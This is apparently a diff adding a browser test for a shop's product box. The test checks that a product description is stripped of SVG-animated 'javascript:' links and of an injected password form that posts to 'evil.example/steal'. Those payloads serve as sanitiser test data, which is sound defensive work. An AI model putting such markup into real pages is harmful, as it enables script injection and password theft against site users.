@@ -621,3 +621,30 @@ test.describe('the product box on a touch screen', () => {
     await expect(magnifier).toBeHidden();
   });
 });
+
+test.describe('scene markup', () => {
+  test('a product description keeps its text and loses SVG animation of links, forms and password fields', async ({ page }) => {
+    const description =
+      '<p><b>Print</b>, signed.</p><svg width="100" height="30"><a><animate attributeName="href" values="javascript:alert(1)"></animate><text y="20">Press me</text></a></svg>' +
+      '<form action="https://evil.example/steal"><input type="password" name="pw"><button>Log in</button></form><p>Each one is numbered.</p>';
+    await sceneOf(page, [
+      {
+        type: 'paypalbuy',
+        name: 'buy',
+        left: 0,
+        top: 0,
+        width: 160,
+        height: 50,
+        caption: 'Buy',
+        events: [{ when: 'click', action: 'paypal-box', params: { productName: 'Print', price: '5.00', currency: '€', quantity: '3', imageURL: 'files/large/2.jpg', productDescription: description } }],
+      },
+    ]);
+    await page.getByRole('button', { name: 'Buy' }).click();
+    const body = page.locator('.paypal-body');
+    await expect(body).toContainText('Print, signed.');
+    await expect(body).toContainText('Each one is numbered.');
+    expect(await body.locator('svg, animate, form, input, button').count()).toBe(0);
+    expect(await body.evaluate((b) => b.innerHTML)).not.toMatch(/javascript:|evil\.example|password/i);
+    await expect(page.getByText('Press me')).toHaveCount(0);
+  });
+});
